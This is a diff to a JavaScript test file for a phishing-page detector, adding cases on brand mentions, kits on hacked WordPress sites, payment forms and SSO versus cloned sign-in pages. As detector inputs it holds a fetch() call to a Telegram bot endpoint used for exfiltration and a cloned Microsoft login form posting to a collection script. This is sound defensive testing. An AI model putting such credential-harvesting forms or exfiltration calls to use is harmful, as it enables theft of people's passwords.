@@ -98,3 +98,62 @@ test('form actions: another domain, plain HTTP, mailto and exfiltration endpoint
   assert.ok(run('mailto:drop@example.net').includes('non-http-credential-action'));
   assert.ok(run('', ["fetch('https://api.telegram.org/bot123:AA/sendMessage')"]).includes('credential-form-external-action'));
 });
+
+test('brands named as a channel to follow, or ambiguous words without a sign-in screen, are not presented brands', () => {
+  const all = brands();
+  const names = (text) => Array.from(I.brandMentions(text, all), (b) => b.name);
+  assert.deepEqual(names('Наш Telegram-канал'), []);
+  assert.deepEqual(names('Мы ВКонтакте'), []);
+  assert.deepEqual(names('Follow us on Facebook'), []);
+  assert.deepEqual(names('2025 Market Outlook'), []);
+  assert.deepEqual(names('Weekend Outlook'), []);
+  assert.deepEqual(names('Outlook Web App'), ['Microsoft']);
+  assert.deepEqual(names('Sign in to Outlook'), ['Microsoft']);
+  assert.deepEqual(names('Вход в Telegram'), ['Telegram']);
+});
+
+test('a kit on a hacked site: foreign logo and field names, content folder, a script beside the page', () => {
+  const kitForm = { action: 'https://dentist.example.de/wp-content/plugins/x/cache/office/next.php', actionRaw: 'next.php', password: true, card: false,
+    textInputs: 1, textareas: 0, phrase: 0, fields: ['loginfmt', 'passwd'], context: 'Sign in', evidence: 'Sign in\nPassword\nSign in' };
+  const marks = [{ kind: 'logo', text: '  microsoft logo svg', host: '' }, { kind: 'icon', text: 'favicon_a.ico', host: '' }];
+  const kit = I.detectors.phishing(facts({ url: 'https://dentist.example.de/wp-content/plugins/x/cache/office/index.php', title: 'Sign in to your account', forms: [kitForm], marks }));
+  assert.equal(kit.status, 'red');
+  for (const c of ['credential-brand-mismatch:Microsoft', 'phishing-url-pattern', 'kit-form-handler']) assert.ok(kit.reasons.includes(c), `${c}: ${kit.reasons}`);
+  // The site's own WordPress login: no brand, no kit.
+  const own = I.detectors.phishing(facts({ url: 'https://dentist.example.de/wp-login.php', title: 'Log In ‹ Dentist Example — WordPress',
+    forms: [{ ...kitForm, actionRaw: 'https://dentist.example.de/wp-login.php', fields: ['log', 'pwd'], evidence: 'Username\nPassword\nLog In' }],
+    marks: [{ kind: 'logo', text: 'Dentist Example', host: '' }] }));
+  assert.equal(own.status, 'green');
+  // A news page that names the brand in its title but shows its own masthead.
+  const news = I.detectors.phishing(facts({ url: 'https://www.herald.example.com/tech/outlook-outage', title: 'Microsoft Outlook outage | Example Herald',
+    headings: ['Microsoft Outlook outage leaves millions unable to sign in'], marks: [{ kind: 'logo', text: 'Example Herald', host: '' }],
+    forms: [{ ...kitForm, actionRaw: 'https://account.herald.example.com/login', action: 'https://account.herald.example.com/login', fields: ['email', 'password'], evidence: 'Sign in to Example Herald\nEmail\nPassword' }] }));
+  assert.equal(news.status, 'green');
+  assert.deepEqual([...news.reasons], []);
+});
+
+test('card forms posting to a payment processor are not sent to another domain', () => {
+  const card = (action) => ({ action, actionRaw: action, password: false, card: true, textInputs: 4, textareas: 0, phrase: 0, fields: ['cardnumber'], context: '', evidence: 'Payment\nCard number' });
+  for (const action of ['https://api.stripe.com/v1/payment_methods', 'https://securepay.tinkoff.ru/html/payForm/pay', 'https://payments.braintree-api.com/graphql']) {
+    const v = I.detectors.phishing(facts({ url: 'https://shop.example.com/checkout', title: 'Checkout — Example Shop', forms: [card(action)] }));
+    assert.ok(!v.reasons.includes('credential-form-external-action'), action);
+  }
+});
+
+test('a brandless webmail kit in a content folder is a warning; the same form at the site root is not', () => {
+  const form = { action: '', actionRaw: 'post.php', password: true, card: false, textInputs: 1, textareas: 0, phrase: 0, fields: ['email', 'pass'], context: '', evidence: 'Webmail\nEmail\nPassword' };
+  const kit = I.detectors.phishing(facts({ url: 'https://bakery.example.com/wp-content/uploads/2024/05/mail/index.php', title: 'Webmail Login', forms: [form] }));
+  assert.equal(kit.status, 'yellow');
+  assert.ok(kit.reasons.includes('kit-form-handler'));
+  const root = I.detectors.phishing(facts({ url: 'https://bakery.example.com/login.php', title: 'Webmail Login', forms: [form] }));
+  assert.equal(root.status, 'green');
+});
+
+test('a sign-in page that posts to the brand it shows signs in with that brand', () => {
+  const form = (action) => ({ action, actionRaw: action, password: true, card: false, textInputs: 1, textareas: 0, phrase: 0, fields: ['login', 'passwd'], context: '', evidence: 'Sign in to Microsoft 365\nPassword' });
+  const sso = I.detectors.phishing(facts({ url: 'https://it.contoso-services.example.com/m365', title: 'Sign in to your Microsoft 365 account', forms: [form('https://login.microsoftonline.com/common/login')] }));
+  assert.ok(!sso.reasons.some((c) => c.startsWith('credential-brand-mismatch')), `${sso.reasons}`);
+  const clone = I.detectors.phishing(facts({ url: 'https://it.contoso-services.example.com/m365', title: 'Sign in to your Microsoft 365 account', forms: [form('https://collect.example.net/p.php')] }));
+  assert.ok(clone.reasons.includes('credential-brand-mismatch:Microsoft'));
+  assert.equal(clone.status, 'red');
+});
